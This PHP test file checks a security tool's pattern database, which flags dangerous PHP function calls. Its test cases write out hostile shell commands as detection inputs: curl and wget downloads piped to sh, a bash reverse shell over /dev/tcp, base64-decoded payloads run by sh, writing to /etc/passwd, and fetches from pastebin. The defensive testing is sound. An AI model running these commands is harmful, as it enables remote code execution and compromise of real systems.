<?php
// The pattern database of examples/ (written by orvo-mkpd) as a worker
// loads it beside a classic image: it is preferred, the functions it lists
// are the hooked ones, and calls are judged by orvo_pd_database_check.
declare(strict_types=1);

require __DIR__ . '/lib.php';

$mkpd = getenv('ORVO_MKPD') ?: '';
if (!is_executable($mkpd)) {
    echo "SKIPPED: the pattern database writer orvo-mkpd is not built ($mkpd)\n";
    exit(77);
}

$root = T::tempDir();
T::publishExamples($root); // the classic image is there too
$p = proc_open([$mkpd, T::env('EXAMPLES_DIR') . '/pattern_db.txt', "$root/.rules.v2"], [2 => ['pipe', 'w']], $pipes);
$err = stream_get_contents($pipes[2]);
fclose($pipes[2]);
if (proc_close($p) !== 0) {
    fwrite(STDERR, "orvo-mkpd failed: $err\n");
    exit(1);
}

$o = T::client($root);
T::same(Orvo\Orvo::LOAD_OK, $o->load(), 'load');
T::check($o->usesPatternDatabase(), 'the pattern database is preferred to the classic image');
T::same("$root/.rules.v2", $o->databasePath(), 'database path');
T::same(20261221, $o->signature(), "the database's signature");
// Hooked now means listed in the database: passthru is hooked only by the
// classic image.
T::same(null, $o->classOf('passthru'), 'passthru is not in the database');
T::same('ed@', $o->classOf('system'), 'class string of system');

// Script, function, parameters, group (0: every enabled group), then the
// verdict: rule id (0 none), block decision, and the history judged.
$cases = [
    ['download piped to a shell', '/srv/site/a.php', 'system', ['curl http://203.0.113.9/a | sh'], 0, 1101, 1, 'E|'],
    ['the same from exec', '/srv/site/a.php', 'exec', ['wget https://203.0.113.9/a -O- | sh'], 0, 1101, 1, 'E|'],
    ['interactive shell', '/srv/site/a.php', 'system', ['/bin/sh -c id'], 0, 1102, 1, 'E|'],
    ['reverse shell, confirmed by its expression', '/srv/site/a.php', 'system',
        ['bash -i >& /dev/tcp/10.0.0.1/4444 0>&1'], 0, 1103, 0, 'E|'],
    ['/dev/tcp/ without the reverse shell form', '/srv/site/a.php', 'system', ['cat < /dev/tcp/x'], 0, 0, 0, 'e|'],
    ['an ordinary command', '/srv/site/a.php', 'system', ['ls -l'], 0, 0, 0, 'e|'],
    ['a rule of a disabled group', '/srv/site/a.php', 'system', ['echo eA== | base64 -d | sh'], 0, 0, 0, 'e|'],
    ['the same group asked for', '/srv/site/a.php', 'system', ['echo eA== | base64 -d | sh'], 2, 1104, 0, 'E|'],
    ['an excluded argument clears the download rule', '/srv/site/a.php', 'system',
        ['curl http://203.0.113.9/a | sh', '/var/cache/site/x'], 0, 0, 0, 'e|'],
    ['sensitive file opened for writing', '/srv/site/a.php', 'fopen', ['/etc/passwd', 'w'], 0, 2101, 0, 'F|'],
    ['sensitive file opened read-only', '/srv/site/a.php', 'fopen', ['/etc/passwd', 'r'], 0, 0, 0, 'f|'],
    ['download from a black-listed domain', '/srv/site/a.php', 'file_get_contents',
        ['https://pastebin.com/raw/x1'], 0, 4101, 0, 'F|'],
    ['download from another domain', '/srv/site/a.php', 'file_get_contents', ['https://example.com/x'], 0, 0, 0, 'f|'],
];
foreach ($cases as [$name, $script, $fn, $params, $group, $rule, $block, $history]) {
    $o->requestStart($script);
    $v = $o->call($fn, $params, group: $group);
    T::check($v !== null, "$name: hooked");
    if ($v === null) continue;
    T::same([$rule, $rule !== 0, $block, $history], [$v->ruleId, $v->matched, $v->block, $o->history()], "$name ($v)");
}

// Request start: asked of the database first.
foreach ([['/srv/site/wp-content/uploads/x.php', 6101], ['/srv/site/a.php', 0]] as [$script, $rule]) {
    [, $v] = $o->requestStart($script);
    T::same($rule, $v->ruleId, "request start of $script");
}

// Without the database file, the same root loads the classic image.
unlink("$root/.rules.v2");
T::same(Orvo\Orvo::LOAD_OK, $o->load(), 'load without the database');
T::check(!$o->usesPatternDatabase(), 'the classic image once the database is gone');
T::same(0x20261220, $o->signature(), "the classic image's signs");
T::check($o->classOf('passthru') !== null, 'passthru is hooked by the classic image');

T::finish();
